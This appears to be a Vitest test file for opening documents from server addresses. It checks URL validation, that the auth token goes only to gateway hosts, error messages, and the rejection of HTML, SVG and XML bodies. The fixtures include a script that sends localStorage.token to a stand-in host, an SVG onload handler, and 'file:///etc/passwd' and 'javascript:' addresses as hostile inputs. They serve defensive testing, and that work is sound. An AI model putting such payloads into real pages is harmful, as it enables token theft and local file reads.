// Documents from server addresses: which are fetched, where the token goes, and how every outcome ends.
import { describe, expect, it } from 'vitest'
import { platform, scripted, signIn } from '@/testing'
import { overrideSettings } from '@/settings'
import { openServerDocument } from './documents'

const downloads = () => scripted.all((r) => r.kind === 'download')

describe('opening a server document', () => {
  it.each([['file:///etc/passwd'], ['javascript:alert(1)'], ['/relative/path.docx'], [''], [null]])(
    '%j is refused unfetched: "数据读取失败"',
    async (address) => {
      await openServerDocument(address)
      expect(downloads()).toEqual([])
      const { feedback } = platform()
      expect(feedback.toasts()).toEqual(['数据读取失败'])
      expect(feedback.current()?.kind).not.toBe('loading')
    },
  )

  it.each([
    ['another host', 'https://files.example.org/t.docx', undefined],
    ['a gateway host', 'https://gateway.example.edu:8083/__files/t.docx', 'Bearer tk-9'],
    ['a gateway host with another port', 'https://gateway.example.edu:9999/t.docx', undefined],
  ])('a document on %s carries the token only there', async (_n, address, auth) => {
    overrideSettings({ gatewayUrls: ['https://gateway.example.edu:8083', 'https://other.example.edu'] })
    signIn({ token: 'tk-9' })
    scripted.on((r) => r.kind === 'download', { status: 200, text: 'doc' })
    await openServerDocument(address)
    expect(downloads()[0].url).toBe(address)
    expect(downloads()[0].headers.authorization).toBe(auth)
    const { feedback, files } = platform()
    expect(feedback.calls[0]).toEqual({ type: 'loading', title: '正在读取数据...', mask: true })
    expect(feedback.toasts()).toEqual(['数据读取成功'])
    expect(files.opened).toEqual([
      { filePath: expect.any(String), showMenu: true, type: 'text/plain;charset=utf-8' },
    ])
  })

  it.each([
    ['status 404', { status: 404, text: 'no' }, '数据读取失败'],
    ['a lost connection', scripted.transportFailure(), '数据读取失败'],
    ['a refusal in place of the file', { code: 40000, message: '文件已失效' }, '文件已失效'],
  ])('%s: "%s", the indicator hidden, nothing opened', async (_n, reply, toast) => {
    scripted.on((r) => r.kind === 'download', reply)
    await openServerDocument('https://files.example.org/t.docx')
    const { feedback, files } = platform()
    expect(feedback.toasts()).toEqual([toast])
    expect(feedback.current()?.kind).not.toBe('loading')
    expect(files.opened).toEqual([])
  })

  it.each([
    ['HTML', '<html><script>fetch("//x.invalid/?" + localStorage.token)</script></html>'],
    ['SVG with a script', '<svg xmlns="http://www.w3.org/2000/svg" onload="x()"/>'],
    ['XML', '<?xml version="1.0"?><a/>'],
  ])('%s is refused with "文件类型不支持" and never opened', async (_n, body) => {
    scripted.on((r) => r.kind === 'download', {
      status: 200,
      text: body,
      headers: { 'content-type': 'application/pdf' },
    })
    await openServerDocument('https://files.example.org/t.pdf')
    const { feedback, files } = platform()
    expect(feedback.toasts()).toEqual(['文件类型不支持'])
    expect(feedback.current()?.kind).not.toBe('loading')
    expect(files.opened).toEqual([])
  })
})
